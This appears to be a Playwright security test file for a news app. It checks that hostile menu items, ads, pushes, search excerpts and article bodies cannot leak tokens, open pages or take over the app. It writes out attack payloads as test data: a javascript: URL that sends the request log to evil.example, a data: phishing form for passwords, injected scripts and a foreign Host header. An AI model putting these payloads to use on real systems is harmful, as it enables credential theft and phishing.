/*
 * Plants content in menus, servlet replies, articles, pushes and ads, acts as a reader would, and
 * then judges by what the app shows and by what a second server has recorded. That server is
 * shared by the tests here and its visits are emptied before each one. Absence proves little by
 * itself, so several tests first wait for a report or visit showing that the planted page or
 * request got through, and check afterwards that nothing forbidden followed. Routes that rewrite
 * replies are set before the page is opened.
 */
import { request as httpRequest } from 'node:http';

import {
  expect,
  test,
  type APIRequestContext,
  type Frame,
  type Page,
  type Route,
} from '@playwright/test';

import { startAttacker, type Attacker } from '../support/attacker';
import { openedPages, recordOpenedPages } from '../support/inAppBrowser';
import { control, publishArticleBody, resetPlatform } from '../support/platform';
import { downloadLatestEditionSignedIn } from '../support/login';

/*
 * The app against a hostile content source, ad, push sender and web page. The platform's
 * content is replaced where it reaches the app; the attacker's own site (another loopback port,
 * so another origin) records everything that reaches it.
 */

let attacker: Attacker;

test.beforeAll(async () => {
  attacker = await startAttacker();
});
test.afterAll(() => attacker.close());
test.beforeEach(async ({ request }) => {
  await resetPlatform(request);
  // Emptied in place, so the array object stays the same one. Left-over visits would break checks
  // such as toEqual(['yes']), which expect exactly one report.
  attacker.visits.length = 0;
});

type Json = Record<string, unknown>;
type Item = { siId: number | string; siObj: Json; summary?: string };
type MenuItem = { label: string; type: string; url?: string; icon?: string };

/** Replaces the menu's items (the platform's app data) with the given ones. */
async function setMenu(request: APIRequestContext, items: MenuItem[]) {
  // The current menu is read first and spread back below, so its enabled flag and its other data
  // fields return unchanged and only menuItems differs.
  const current = (await (await control(request).get('/__control/appData')).json()) as {
    features: Record<string, { enabled: boolean; data: Json }>;
  };
  const menu = current.features.menu;
  const reply = await control(request).post('/__control/appData?mode=merge', {
    data: { features: { menu: { ...menu, data: { ...menu.data, menuItems: items } } } },
  });
  expect(reply.ok()).toBe(true);
}

async function openMenuItem(page: Page, label: string) {
  await page.goto('/');
  await page.getByTestId('tab-menuTab').click();
  await page.getByTestId(`menu-item-${label}`).click();
}

/** Rewrites the servlet's JSON replies of one action before the app sees them. */
async function rewriteServlet(page: Page, action: string, change: (body: Json) => void) {
  // Call this before page.goto, or the first reply passes unchanged. The action is compared whole,
  // so a route for getStream leaves getStreamConfig alone.
  await page.route(
    (url) => url.pathname === '/servlet/json' && url.searchParams.get('action') === action,
    async (route: Route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as Json;
      // The callback edits the parsed body in place and returns nothing. Fulfilling with the
      // fetched reply keeps its status and headers, while json replaces the body.
      change(body);
      await route.fulfill({ response: reply, json: body });
    },
  );
}

/** A raw request with a Host header of our choosing (browsers and fetch set their own). */
function withHost(baseURL: string, path: string, host: string) {
  const { port } = new URL(baseURL);
  return new Promise<{ status: number; body: string }>((resolve, reject) => {
    // The connection goes to the loopback address whatever the Host header says; baseURL supplies
    // just the port. A connection error rejects the promise, whereas an error status such as 421
    // still resolves and can be checked.
    const req = httpRequest({ host: '127.0.0.1', port, path, headers: { host } }, (res) => {
      let body = '';
      res.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, body }));
    });
    req.on('error', reject);
    req.end();
  });
}

/** Taps the takeover page's button in the view `testId`: the app stays where it is. */
async function expectNoTakeover(page: Page, testId: string, appUrl: string) {
  // The order matters: "ran" shows that the page's script works inside the frame, and "after" that
  // the tap reached it. Only then does an unchanged app address, with no visit to /took-over, say
  // anything. The same testId serves as the frame's title and as the view's test id.
  await expect.poll(() => attacker.reports('ran')).toEqual(['yes']);
  await page.frameLocator(`iframe[title="${testId}"]`).getByRole('button').click();
  await expect.poll(() => attacker.reports('after')).toEqual(['yes']);
  await expect(page.getByTestId(testId)).toBeVisible();
  expect(page.url().startsWith(appUrl)).toBe(true);
  expect(attacker.visitsTo('/took-over')).toEqual([]);
}

/**
 * The text before the first colon, "javascript" or "data", goes into the test titles below. Two
 * entries with the same scheme would give equal titles, which Playwright refuses within one file.
 */
const HOSTILE_ADDRESSES = [
  'javascript:fetch("/__control/requests").then(r=>r.text()).then(t=>top.location="https://evil.example/?"+t)',
  'data:text/html,<h1>Logg inn</h1><form action="https://evil.example/"><input name="password"></form>',
];

test('a page opened in the in-app browser cannot read the request log, the devices or the push channels, nor send control calls', async ({
  page,
  request,
  baseURL,
}) => {
  await setMenu(request, [
    { label: 'Konkurranse', type: 'url', url: `${attacker.origin}/steal.html?p=${baseURL}` },
  ]);
  await openMenuItem(page, 'Konkurranse');
  // Waiting for "done" keeps the checks below from reading the reports too early. Each of the
  // three names must then have reported "blocked" exactly once, so a probe that never reported
  // fails as well.
  await expect.poll(() => attacker.reports('done')).toEqual(['yes']);

  for (const name of ['requests', 'devices', 'channels']) {
    expect(attacker.reports(name)).toEqual(['blocked']);
  }
  // The app data is read back from the platform, so a control call is judged by its effect and not
  // by what the page reported about it.
  const appData = (await (await control(request).get('/__control/appData')).json()) as {
    features: Json;
  };
  expect(appData.features).not.toHaveProperty('stolen');
  // Nothing the attacker's page was sent names a token.
  expect(JSON.stringify(attacker.visits.map((v) => v.params.toString()))).not.toMatch(
    /molt_token=[0-9a-f]{8}/,
  );
});

test('the platform refuses a foreign Host and never writes it into its login address', async ({
  baseURL,
}) => {
  const path =
    '/servlet/json?aType=api&action=auth&apiUser=kvitnestidend&apiKey=3f9c2a7e5b1d4c8fa06e2b9d7c4a1f35';
  // The same path is asked first with the right Host, port included. This shows that the reply
  // does carry a login address, without which the check on the foreign Host would prove little.
  const own = await withHost(baseURL ?? '', path, new URL(baseURL ?? '').host);
  expect(own.body).toContain(`${baseURL}/login`);
  const foreign = await withHost(baseURL ?? '', path, 'evil.example');
  // 421 is HTTP's "Misdirected Request": the server does not answer for the host that was named.
  expect(foreign.status).toBe(421);
  expect(foreign.body).not.toContain('evil.example');
});

test('a page in the in-app browser cannot move the app to another site, even after a tap', async ({
  page,
  request,
  baseURL,
}) => {
  await setMenu(request, [
    { label: 'Konkurranse', type: 'url', url: `${attacker.origin}/takeover.html` },
  ]);
  await openMenuItem(page, 'Konkurranse');
  await expectNoTakeover(page, 'menu-browser', baseURL ?? '');
});

for (const [index, url] of HOSTILE_ADDRESSES.entries()) {
  test(`a menu item with a ${url.split(':')[0]}: address opens nothing`, async ({
    page,
    request,
  }) => {
    await setMenu(request, [{ label: `Tilbud ${index}`, type: 'url', url }]);
    await openMenuItem(page, `Tilbud ${index}`);
    // The menu stays; no web view is made for the address.
    await expect(page.getByTestId(`menu-item-Tilbud ${index}`)).toBeVisible();
    // Both checks are needed: the first looks for the browser view by its test id, the second for
    // a frame with such an address anywhere in the page.
    await expect(page.getByTestId('menu-browser')).toHaveCount(0);
    await expect(page.locator('iframe[src^="javascript:"], iframe[src^="data:"]')).toHaveCount(0);
  });

  test(`an ad with a ${url.split(':')[0]}: address opens nothing`, async ({ page }) => {
    await rewriteServlet(page, 'getStreamConfig', (body) => {
      const lists = (
        body.streamConfig as { items: { streams: { streamObj: { current: Item[] } }[] }[] }
      ).items;
      const front = lists[0].streams[0].streamObj.current;
      const ad = front.find((item) => item.siObj.sourceTypeName === 'AdManual');
      // Without an image ad in the front list there is nothing to give the address to, so the
      // handler stops with a reason.
      if (!ad) throw new Error('No image ad on the front page');
      ad.siObj.url = url;
      // The list now holds the same object twice, at the top and in its old place, and both carry
      // the planted address. The first ad image on the page is therefore one the test has changed,
      // and it needs little scrolling to reach.
      front.unshift(ad);
    });
    await page.goto('/');
    await page.getByTestId('ad-image').first().click();
    await expect(page.getByTestId('tab-streamTab')).toBeVisible();
    await expect(page.getByTestId('browser')).toHaveCount(0);
    await expect(page.locator('iframe[src^="javascript:"], iframe[src^="data:"]')).toHaveCount(0);
  });
}

test('a page a push links to cannot move the app to another site either', async ({
  page,
  request,
  context,
  baseURL,
}) => {
  // Permission is granted before the page opens, so the app finds it in place when it starts.
  await context.grantPermissions(['notifications']);
  await page.goto('/');
  // A push sent before the app has registered a channel would reach nobody, so the test waits
  // until the platform lists at least one.
  await expect
    .poll(async () => {
      const reply = await control(request).get('/__control/push');
      return ((await reply.json()) as { channels: string[] }).channels.length;
    })
    .toBeGreaterThan(0);
  await control(request).post('/__control/push', {
    data: { typeEnum: 'webnews', link: `${attacker.origin}/takeover.html`, title: 'Vinn en tur' },
  });
  await page.getByTestId('alert-button-1').click();
  await expectNoTakeover(page, 'browser', baseURL ?? '');
});

test.describe('a publisher whose editions are kept on another host', () => {
  // Its page lets the app reach that host (this platform's own policy would stop the request
  // before it left).
  test.use({ bypassCSP: true });

  test('an edition kept on another host is downloaded without the token', async ({ page }) => {
    await rewriteServlet(page, 'getEpaperData', (body) => {
      const edition = body.lastEdition as Json;
      // Only the address changes; the edition keeps its date, which is repeated in the new query
      // string.
      edition.pdfUrl = `${attacker.origin}/edition.pdf?pub=kvt&date=${String(edition.date)}`;
    });
    await page.goto('/');
    await downloadLatestEditionSignedIn(page);
    // At least one visit must be seen first, because the loop below would pass on an empty list.
    await expect.poll(() => attacker.visitsTo('/edition.pdf').length).toBeGreaterThan(0);
    for (const visit of attacker.visitsTo('/edition.pdf')) {
      // Looks for the parameter's name, so even an empty molt_token would fail.
      expect(visit.params.has('molt_token')).toBe(false);
    }
  });
});

test('a news-search excerpt loads no pictures and opens no links', async ({ page }) => {
  await rewriteServlet(page, 'getStream', (body) => {
    const stream = body.stream as { current?: Item[] } | undefined;
    // A reply without a stream or without hits is passed on as it came.
    for (const item of stream?.current ?? []) {
      item.summary =
        `<span class="highlight">saken</span> <img src="${attacker.origin}/pixel.gif">` +
        `<a href="data:text/html,<h1>Logg inn</h1>">Les mer</a>` +
        `<a href="${attacker.origin}/excerpt-link">her</a>`;
    }
  });
  await page.goto('/');
  await page.getByTestId('search-icon').click();
  await page.getByLabel('Søkeord').fill('saken');
  await page.getByLabel('Søkeord').press('Enter');
  const hit = page.getByTestId('search-hit').first();
  // The words of the excerpt survive while its elements go: "saken", a space, no picture, then
  // "Les mer" and "her" run together because nothing stood between the two links.
  await expect(hit).toContainText('saken Les merher');
  await expect(hit.locator('img, a[href]')).toHaveCount(0);
  // A picture request started late would still be recorded before the check that follows.
  await page.waitForLoadState('networkidle');
  expect(attacker.visitsTo('/pixel.gif')).toEqual([]);
});

test('no other site can put the app or its login page in a frame', async ({ page, baseURL }) => {
  await page.goto(`${attacker.origin}/frames.html?p=${baseURL}`);
  const loaded = (id: string) =>
    page.evaluate(
      (frameId) =>
        new Promise<void>((resolve) => {
          const frame = document.getElementById(frameId) as HTMLIFrameElement;
          frame.addEventListener('load', () => resolve(), { once: true });
        }),
      id,
    );
  // A frame that finished loading before its listener was added never fires it again, so waiting
  // for the two frames alone could hang. The page's own load event, which comes after its frames
  // have loaded, ends the race in that case.
  await Promise.race([
    Promise.all([loaded('app'), loaded('login')]),
    page.waitForLoadState('load'),
  ]);
  await page.waitForLoadState('load');
  const framed = page.frames().filter((frame) => frame !== page.mainFrame());
  // Both frames must exist, or the loop below would have nothing to check. A refused document
  // leaves its frame on an address other than the app's.
  expect(framed).toHaveLength(2);
  for (const frame of framed) {
    expect(frame.url().startsWith(baseURL ?? '')).toBe(false);
  }
});

/**
 * Limited to the visible frame, since Playwright's elementHandle fails when a locator matches more
 * than one element.
 */
const articleFrame = (page: Page) => page.locator('iframe[title="article-webview"]:visible');
const browserFrame = (page: Page) => page.locator('iframe[title="browser"]');

/** Publishes an article with a body of the attacker's making and answers its document's frame. */
async function openHostileArticle(page: Page, request: APIRequestContext, body: string) {
  const siId = await publishArticleBody(request, body, 'Sak fra en fiendtlig kilde');
  await page.goto(`/artikkel/${siId}`);
  await expect(articleFrame(page)).toBeVisible();
  // The element's content frame is what lets the tests run script inside the article's own
  // document, as if the article had done it.
  const frame: Frame | null | undefined = await (
    await articleFrame(page).elementHandle()
  )?.contentFrame();
  if (!frame) throw new Error('The article frame has no document');
  // The spinner goes with the document's first report, sent once the app's script has run.
  await expect(
    page.getByTestId('article-document').filter({ visible: true }).getByTestId('activity-loader'),
  ).toHaveCount(0);
  return frame;
}

test('a script in an article body opens nothing without a tap; the real tap opens the link', async ({
  page,
  request,
}) => {
  const frame = await openHostileArticle(
    page,
    request,
    `<p>Brødtekst fra kilden.</p>` +
      `<script>window.ReactNativeWebView && window.ReactNativeWebView.postMessage(JSON.stringify({type:"link",href:"${attacker.origin}/body-script"}));</script>` +
      `<p><a href="${attacker.origin}/real-link">En ekte lenke</a></p>`,
  );
  // Recording begins once the article is up, so the list holds what is asked for from here on; the
  // script in the body had its chance earlier.
  await recordOpenedPages(page);
  // A script that got to run all the same, in every form it could ask the app.
  await frame.evaluate((origin) => {
    const lure = JSON.stringify({ type: 'link', href: `${origin}/no-tap` });
    const bridge = (window as { ReactNativeWebView?: { postMessage(data: string): void } })
      .ReactNativeWebView;
    bridge?.postMessage(lure);
    parent.postMessage(lure, '*');
    parent.postMessage({ __webviewMessage: lure }, '*');
    // A click made by script fires an event whose isTrusted is false. It hits the same link as the
    // real tap below, so a second entry in the list of opened pages would give it away.
    (document.querySelector('a') as HTMLAnchorElement).click();
  }, attacker.origin);
  await frame.getByText('En ekte lenke').click();
  // The document's links are made https; the real one is the only page that opens.
  const real = `${attacker.origin.replace('http:', 'https:')}/real-link`;
  await expect(browserFrame(page)).toHaveAttribute('src', real);
  expect(await openedPages(page)).toEqual([real]);
  expect(attacker.visitsTo('/no-tap')).toEqual([]);
  expect(attacker.visitsTo('/body-script')).toEqual([]);
});

test('a refresh in an article does not move it, and a page it is moved to is not heard', async ({
  page,
  request,
}) => {
  const frame = await openHostileArticle(
    page,
    request,
    `<meta http-equiv="refresh" content="0;url=${attacker.origin}/moved.html">` +
      '<p>Denne saken prøver å flytte rammen.</p>',
  );
  await expect(frame.getByText('Denne saken prøver å flytte rammen.')).toBeVisible();
  // about:srcdoc is the address of a document handed to the frame as text, so the frame still
  // shows the article and has not moved.
  expect(frame.url()).toBe('about:srcdoc');
  expect(attacker.visitsTo('/moved.html')).toEqual([]);

  // Moved all the same (here by the journey): the page there asks for a page, and is not heard.
  await recordOpenedPages(page);
  await frame.evaluate((url) => {
    location.href = url;
  }, `${attacker.origin}/moved.html`);
  // The report shows that the new page did post its message; without it, an empty list of opened
  // pages could just mean that nothing was asked.
  await expect.poll(() => attacker.reports('posted')).toEqual(['yes']);
  await page.waitForLoadState('networkidle');
  expect(await openedPages(page)).toEqual([]);
  expect(attacker.visitsTo('/after-move')).toEqual([]);
});

test('an ad script opens nothing by itself', async ({ page }) => {
  // The app's clock is the journey's: the hand-over delay passes when it says so.
  await page.clock.install();
  await page.goto('/');
  const creative = page
    .frameLocator('[data-testid="ad-frame-topbanner"] iframe[sandbox]')
    .first()
    .locator('.stand-in-creative');
  await expect(creative).toBeVisible();
  // The creative sits in a sandboxed frame, and ownerFrame answers the frame whose document holds
  // it. The script has to run there, so that parent is the page around the ad.
  const frame = await (await creative.elementHandle())?.ownerFrame();
  if (!frame) throw new Error('The top banner has no document');
  await recordOpenedPages(page);
  // Three attempts without a tap: a navigate message to the parent, a new window, and a click made
  // by script.
  await frame.evaluate((origin) => {
    parent.postMessage({ __sandboxed: 'navigate', value: `${origin}/ad-no-tap` }, '*');
    window.open(`${origin}/ad-window`);
    (document.querySelector('.stand-in-creative') as HTMLElement).click();
  }, attacker.origin);
  // Moves the page's clock on by 2000 ms, so an opening that was merely delayed would show before
  // the checks.
  await page.clock.runFor(2000);
  await expect(browserFrame(page)).toHaveCount(0);
  expect(await openedPages(page)).toEqual([]);
  expect(attacker.visitsTo('/ad-no-tap')).toEqual([]);
  expect(attacker.visitsTo('/ad-window')).toEqual([]);
});
